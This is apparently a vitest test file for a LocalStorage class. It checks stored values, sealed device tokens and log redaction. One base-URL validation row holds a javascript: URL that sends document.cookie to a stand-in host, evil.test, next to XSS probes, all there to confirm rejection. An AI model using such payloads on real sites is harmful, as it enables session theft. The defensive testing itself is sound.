/*
 * Pins down what `LocalStorage` writes to the key-value store and how it reads back good, absent,
 * damaged and wrongly formed values. The fakes are rebuilt before each test and shared with
 * `storage`, so a test can plant raw text under a key, or build a second `LocalStorage` over the
 * same data with another credential store. The first group treats all stored values alike. The
 * second deals with the device access token, which is stored sealed, and with the check of the
 * base URL; its tests pass in a `RecordingLog` where the app log matters.
 */
import { beforeEach, describe, expect, it } from 'vitest';
import { FakeCredentialStore, FakeDiagnosticOutput, FakeKeyValueStore } from '../platform/fake';
import { LocalStorage } from './localStorage';
import { RecordingLog } from '../services/recordingLog';
import type { Order } from '../store/types';
import {
  BASE_URL_KEY,
  DEVICE_ACCESS_TOKEN_KEY,
  LAST_SYNC_KEY,
  ORDERS_KEY,
  PRINT_JOBS_QUEUE,
  VERSION_KEY,
} from './storageKeys';

const token = 'geraete-schluessel-4711';
let keyValueStore: FakeKeyValueStore;
let credentialStore: FakeCredentialStore;
let output: FakeDiagnosticOutput;
let storage: LocalStorage;

beforeEach(() => {
  keyValueStore = new FakeKeyValueStore();
  credentialStore = new FakeCredentialStore();
  output = new FakeDiagnosticOutput();
  storage = new LocalStorage(keyValueStore, credentialStore, output);
});

/**
 * Label, storage key, persist, load and sample value. The parameter is typed `never` so that
 * persist functions for texts, numbers and lists fit one tuple type; callers therefore have to
 * cast the value with `as never`.
 */
type Pair = [string, string, (value: never) => Promise<void>, () => Promise<unknown>, unknown];
/**
 * The tables call this while the tests are being collected, when `storage` is not yet set. That
 * works because the arrows read `storage` only when a test runs them.
 */
const pairs = (): Pair[] => [
  ['version', VERSION_KEY, (v) => storage.persistVersion(v), () => storage.loadVersion(), '1.0.16'],
  ['base URL', BASE_URL_KEY, (v) => storage.persistBaseUrl(v), () => storage.loadBaseUrl(), 'https://shop.example'],
  ['token', DEVICE_ACCESS_TOKEN_KEY, (v) => storage.persistDeviceAccessToken(v), () => storage.loadDeviceAccessToken(), token],
  ['orders', ORDERS_KEY, (v) => storage.persistOrders(v), () => storage.loadOrders(), [{ id: 1, name: 'Ä' }]],
  ['last sync', LAST_SYNC_KEY, (v) => storage.persistLastSync(v), () => storage.loadLastSync(), 1714557600000],
  ['print jobs', PRINT_JOBS_QUEUE, (v) => storage.persistPrintJobsQueue(v), () => storage.loadPrintJobsQueue(),
    [{ id: 5, name: 'Bon', createdAt: '2024-05-01T10:00:00.000Z', instructions: [] }]],
];

describe('LocalStorage', () => {
  it.each(pairs().map((p) => [p[0], p] as const))('round-trips the %s, and absent as null', async (_name, pair) => {
    const [, key, persist, load, value] = pair;
    await expect(load()).resolves.toBeNull();
    await persist(value as never);
    await expect(load()).resolves.toEqual(value);
    await persist(null as never);
    await expect(load()).resolves.toBeNull();
    // Persisting null writes the JSON text "null" and does not remove the entry. The token is left
    // out because this line makes no statement about its stored form.
    if (key !== DEVICE_ACCESS_TOKEN_KEY) expect(keyValueStore.data.get(key)).toBe('null');
    // Neither an absent entry nor a stored null may count as a read failure.
    expect(output.warnings).toEqual([]);
  });

  it('stores texts as JSON strings and keeps an empty base URL as the empty text', async () => {
    await storage.persistBaseUrl('');
    // The stored text is the two quote characters. An empty address thus stays distinct from null,
    // which is stored as "null".
    expect(keyValueStore.data.get(BASE_URL_KEY)).toBe('""');
    await expect(storage.loadBaseUrl()).resolves.toBe('');
  });

  // The token is in this table too, so text that is no JSON must end in the same warning for it as
  // for the plain values. The warning has exactly two parts, the message with the key and the
  // error's name.
  it.each(pairs().map((p) => [p[0], p[1], p[3]] as const))(
    'loads a corrupt %s as null with a warning naming only the key and the error',
    async (_name, key, load) => {
      // The parser's own message would quote the start of the stored text.
      keyValueStore.data.set(key, '{not json');
      await expect(load()).resolves.toBeNull();
      expect(output.warnings).toEqual([[`Could not read "${key}" from local storage.`, 'SyntaxError']]);
    },
  );

  // All three texts are valid JSON, so parsing succeeds and only the check of the form can refuse
  // them: a date text where a number is expected, a single object in place of a list, and a number
  // in place of a text. The error name differs from "SyntaxError", which keeps the two causes
  // apart in the output.
  it.each([
    [LAST_SYNC_KEY, '"2024-05-01T10:00:00.000Z"', () => storage.loadLastSync()],
    [ORDERS_KEY, '{"id":1}', () => storage.loadOrders()],
    [VERSION_KEY, '1016', () => storage.loadVersion()],
  ])('loads a value of the wrong form under %s as null with a warning', async (key, text, load) => {
    keyValueStore.data.set(key, text);
    await expect(load()).resolves.toBeNull();
    expect(output.warnings).toEqual([[`Could not read "${key}" from local storage.`, 'UnexpectedStoredValue']]);
  });

  it('loads as null with a warning when the read fails', async () => {
    keyValueStore.failReads = true;
    await expect(storage.loadBaseUrl()).resolves.toBeNull();
    await expect(storage.loadDeviceAccessToken()).resolves.toBeNull();
    // One warning for each of the two loads: the token's read reports a failing store just as the
    // plain values do.
    expect(output.warnings).toHaveLength(2);
  });

  // Reads turn a failing store into null, but a write must reject, as the caller could otherwise
  // believe the value was saved.
  it('passes a failed write to the caller', async () => {
    keyValueStore.failWrites = true;
    await expect(storage.persistBaseUrl('https://x')).rejects.toThrow();
    await expect(storage.persistDeviceAccessToken(token)).rejects.toThrow();
  });

  it('warns and writes nothing when a value cannot be encoded', async () => {
    const cyclic: Record<string, unknown> = { id: 1 };
    // A reference to itself makes `JSON.stringify` throw. This failure, unlike a failing store,
    // does not reject: the call completes, leaves what was stored before untouched and reports the
    // orders key.
    cyclic.self = cyclic;
    await storage.persistOrders([cyclic as Order]);
    expect(keyValueStore.writes).toEqual([]);
    expect(String(output.warnings[0][0])).toContain(ORDERS_KEY);
  });
});

describe('LocalStorage: the device access token', () => {
  it('never writes the token in the clear, yet loads it', async () => {
    await storage.persistDeviceAccessToken(token);
    // Looks through every write made, not just the value left at the end, so a plain token that
    // was overwritten later would show as well.
    expect(keyValueStore.writes.map((w) => w.value).join('\n')).not.toContain(token);
    // The last digits are searched for separately, to notice a value that holds only part of the
    // token.
    expect(keyValueStore.writes.map((w) => w.value).join('\n')).not.toContain('4711');
    await expect(storage.loadDeviceAccessToken()).resolves.toBe(token);
  });

  it('reads the plain token an earlier version left and stores it sealed at the next write', async () => {
    // Plants the token as a plain JSON text, the unsealed form. It has to load as it is; the
    // sealed form is expected only after the persist below.
    keyValueStore.data.set(DEVICE_ACCESS_TOKEN_KEY, JSON.stringify(token));
    const loaded = await storage.loadDeviceAccessToken();
    expect(loaded).toBe(token);
    await storage.persistDeviceAccessToken(loaded);
    expect(keyValueStore.data.get(DEVICE_ACCESS_TOKEN_KEY)).not.toContain(token);
    await expect(storage.loadDeviceAccessToken()).resolves.toBe(token);
  });

  it('loads a token sealed with a lost key as null, warning without the stored text', async () => {
    await storage.persistDeviceAccessToken(token);
    const sealed = keyValueStore.data.get(DEVICE_ACCESS_TOKEN_KEY) ?? '';
    // Reads the same stored data with a fresh credential store, which stands for a device whose
    // sealing key is gone. The result has to be null with one warning, not a rejection.
    const afterKeyLoss = new LocalStorage(keyValueStore, new FakeCredentialStore(), output);
    await expect(afterKeyLoss.loadDeviceAccessToken()).resolves.toBeNull();
    expect(output.warnings).toHaveLength(1);
    expect(JSON.stringify(output.warnings)).not.toContain(sealed);
  });

  it('does not quote a corrupt stored token in its warning, only the error name', async () => {
    // Stored without JSON quotes, unlike the plain token two tests earlier, so parsing fails and
    // the name "SyntaxError" is all the warning may give.
    keyValueStore.data.set(DEVICE_ACCESS_TOKEN_KEY, token);
    await expect(storage.loadDeviceAccessToken()).resolves.toBeNull();
    expect(output.warnings).toEqual([[`Could not read "${DEVICE_ACCESS_TOKEN_KEY}" from local storage.`, 'SyntaxError']]);
  });

  it('fails without writing when the token cannot be sealed', async () => {
    // Both operations reject, so the persist has to fail with the credential store's own error.
    // That no write was recorded shows that sealing comes before writing: an older stored token
    // would survive the failure.
    const failing = new LocalStorage(keyValueStore, { seal: () => Promise.reject(new Error('no key')), unseal: () => Promise.reject(new Error('no key')) }, output);
    await expect(failing.persistDeviceAccessToken(token)).rejects.toThrow('no key');
    expect(keyValueStore.writes).toEqual([]);
  });

  // Only http and https addresses pass, whatever the case of the scheme's letters. A bare host
  // name such as "pos.example.de" has no scheme and loads as null too. An empty text is let
  // through unchanged and without a warning.
  it.each([
    ['javascript:fetch("//evil.test/"+document.cookie)//', null],
    ['JAVASCRIPT:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///sdcard/x', null],
    ['pos.example.de', null],
    ['https://pos.example.de', 'https://pos.example.de'],
    ['http://192.168.1.20:8080', 'http://192.168.1.20:8080'],
    ['', ''],
  ])('loads the stored base URL %j as %j, with a warning in the app log for one that is no web address', async (stored, loaded) => {
    const log = new RecordingLog();
    const logged = new LocalStorage(keyValueStore, credentialStore, output, log);
    keyValueStore.data.set(BASE_URL_KEY, JSON.stringify(stored));
    await expect(logged.loadBaseUrl()).resolves.toBe(loaded);
    expect(log.lines()).toEqual(
      loaded === null ? ['warning The stored "@tavimo:baseUrl" is no http or https address; it is ignored. [Storage]'] : [],
    );
    // Every string contains the empty text, so that row searches for a word that does not occur
    // instead.
    expect(JSON.stringify(log.entries)).not.toContain(stored || 'never');
  });

  // Each row prepares the stored state and returns the instance that reads it. The token is null
  // in all of them; what matters is `unreadable`, which separates a device that has no key from
  // one whose stored key cannot be used.
  it.each<[string, (store: FakeKeyValueStore) => Promise<LocalStorage>, { token: string | null; unreadable: boolean }]>([
    ['never stored', async () => new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog()), { token: null, unreadable: false }],
    ['erased by a reset', async () => {
      await storage.persistDeviceAccessToken(null);
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: false }],
    ['sealed with a lost key', async () => {
      await storage.persistDeviceAccessToken(token);
      return new LocalStorage(keyValueStore, new FakeCredentialStore(), output, new RecordingLog());
    }, { token: null, unreadable: true }],
    ['corrupt', async (store) => {
      // The token stands without quotes and the brace is not closed, so the text cannot be parsed.
      store.data.set(DEVICE_ACCESS_TOKEN_KEY, `{"sealed":${token}`);
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: true }],
    ['of the wrong type', async (store) => {
      // Valid JSON, but neither a text nor a sealed token, so it is unreadable without any parse
      // error.
      store.data.set(DEVICE_ACCESS_TOKEN_KEY, '{"a":1}');
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: true }],
    ['an empty stored text', async (store) => {
      // An entry without any characters is still an entry: it counts as unreadable, while a key
      // that was never stored does not.
      store.data.set(DEVICE_ACCESS_TOKEN_KEY, '');
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: true }],
    ['an empty key', async (store) => {
      // Planted directly in the store: a JSON text that parses well but holds no key, and so
      // counts as unreadable.
      store.data.set(DEVICE_ACCESS_TOKEN_KEY, '""');
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: true }],
    ['saved from an empty field', async () => {
      // Goes through `persistDeviceAccessToken` and reads back as "no key". Persisting an empty
      // text therefore must not leave the `""` of the row above, or the device would seem to have
      // lost its key.
      await storage.persistDeviceAccessToken('');
      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
    }, { token: null, unreadable: false }],
  ])('tells a device key that is %s apart', async (_case, prepare, expected) => {
    const reader = await prepare(keyValueStore);
    await expect(reader.readDeviceAccessToken()).resolves.toEqual(expected);
  });

  it('writes an unreadable device key to the app log, naming neither the stored text nor the token', async () => {
    await storage.persistDeviceAccessToken(token);
    const sealed = keyValueStore.data.get(DEVICE_ACCESS_TOKEN_KEY) ?? '';
    const log = new RecordingLog();
    await new LocalStorage(keyValueStore, new FakeCredentialStore(), output, log).readDeviceAccessToken();
    expect(log.lines()).toEqual([`warning Could not read "${DEVICE_ACCESS_TOKEN_KEY}" from local storage. [Storage]`]);
    // Searches the entries as a whole, because `lines()` shows level, message and category but not
    // the attached data. A slice from the middle of the stored text also reveals a partial
    // quotation.
    expect(JSON.stringify(log.entries)).not.toContain(sealed.slice(12, 30));
    expect(JSON.stringify(log.entries)).not.toContain('4711');
  });
});
